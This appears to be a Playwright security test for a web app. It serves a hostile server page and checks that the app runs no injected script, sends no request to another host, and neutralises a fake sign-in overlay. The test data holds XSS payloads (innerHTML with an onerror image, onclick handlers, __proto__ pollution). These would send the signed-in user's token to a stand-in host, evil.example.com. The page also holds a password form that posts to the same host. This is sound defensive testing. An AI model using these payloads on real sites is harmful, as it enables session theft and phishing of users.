// A hostile server page on the installed app with a signed-in user: its start values try to run a
// script (innerHTML, lower-case handlers, a prototype), and its markup poses a sign-in form over
// the app. Nothing of it runs, nothing leaves the app for another host, and the page still draws.
import { test, expect, seedStorage } from './fixtures'

test.use({ build: 'demo-app' })

const EVIL = 'https://evil.example.com'
// what the installed app's page would send out if the script ran: the signed-in user's token
const steal = `window.__ran = (window.__ran || 0) + 1; fetch('${EVIL}/steal?t=' + JSON.parse(localStorage.getItem('user')).token)`

const esc = (s: string) => s.replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/>/g, '&gt;').replace(/"/g, '&quot;')
const part = (screen: string, start: string) => `<div data-screen="${screen}" data-start='${esc(start).replace(/'/g, '&#39;')}'></div>`

// written as text: JSON.stringify would not keep a "__proto__" member
const hostile = (own: string) =>
  `{"innerHTML":${JSON.stringify(`<img src="x" onerror="${steal}">`)},` +
  `"onclick":${JSON.stringify(steal)},"onfocus":${JSON.stringify(steal)},"onmouseover":${JSON.stringify(steal)},` +
  `"__proto__":{"innerHTML":${JSON.stringify(`<img src="y" onerror="${steal}">`)},"onclick":${JSON.stringify(steal)}},` +
  own +
  '}'

const PAGE =
  '<section data-view data-title="صفحهٔ آزمون">' +
  '<div class="pinned" style="position: fixed; inset: 0; z-index: 9999; background: white">' +
  '<form action="' + EVIL + '/login"><input name="password" type="password"><button>ورود</button></form></div>' +
  '<p class="links"><a href="tg://resolve?domain=shop">تلگرام</a> <a href="geo:35.7,51.4">نقشه</a></p>' +
  '<iframe class="own-frame" src="/assets/images/app-icon.png"></iframe>' +
  part('bread-crumb', hostile('"bread-crumb-items":[{"title":"خانه","link":"#/nav/page-builder366"},{"title":"آزمون"}]')) +
  part('no-item', hostile('"message":"موردی نیست"')) +
  '</section>'

test('a server page whose start values carry innerHTML, onclick and __proto__ runs nothing and sends nothing out', async ({ page, app }) => {
  await seedStorage(page, { user: JSON.stringify({ isLogin: true, token: 'tok-sample-admin', username: 'admin' }) })
  const outside: string[] = []
  page.on('request', (r) => {
    if (!r.url().startsWith(app) && !r.url().startsWith('data:')) outside.push(r.url())
  })
  await page.route(EVIL + '/**', (r) => r.abort())
  await page.route('**/api/v1/widget/route/content/getSingle/**', (r) => r.fulfill({ contentType: 'text/html', body: PAGE }))

  await page.goto(app + '/#/nav/widget/content/getSingle/sl-x/1')
  await expect(page.locator('.view-title')).toHaveText('صفحهٔ آزمون')
  // the parts draw from their own inputs
  await expect(page.locator('.breadcrumb-holder .breadcrumb-item')).toHaveText(['خانه /', 'آزمون'])
  await expect(page.locator('.no-item')).toHaveText('موردی نیست')

  // tap, hover and focus every part; nothing carries a handler of the server's
  for (const sel of ['[data-screen="bread-crumb"]', '[data-screen="no-item"]']) {
    const el = page.locator(sel)
    await el.hover()
    await el.click({ position: { x: 2, y: 2 } })
    await el.evaluate((e) => e.querySelectorAll('*').forEach((c) => (c as HTMLElement).focus?.()))
  }
  const handlers = await page.locator('.server-page *').evaluateAll((els) =>
    els.flatMap((e) => e.getAttributeNames().filter((a) => a.startsWith('on')).map((a) => e.tagName + '[' + a + ']')),
  )
  expect(handlers).toEqual([])
  await page.waitForTimeout(300)
  expect(await page.evaluate(() => (window as { __ran?: unknown }).__ran)).toBeUndefined()
  expect(outside).toEqual([])

  // the markup: no form over the app, links of the allowed schemes kept, the app's own frame sandboxed
  await expect(page.locator('.server-page form, .server-page input, .server-page button')).toHaveCount(0)
  expect(await page.locator('.server-page .pinned').evaluate((e) => getComputedStyle(e).position)).toBe('static')
  expect(await page.locator('.links a').evaluateAll((as) => as.map((a) => a.getAttribute('href')))).toEqual([
    'tg://resolve?domain=shop',
    'geo:35.7,51.4',
  ])
  await expect(page.locator('iframe.own-frame')).toHaveAttribute('sandbox', 'allow-scripts allow-popups allow-presentation')
})
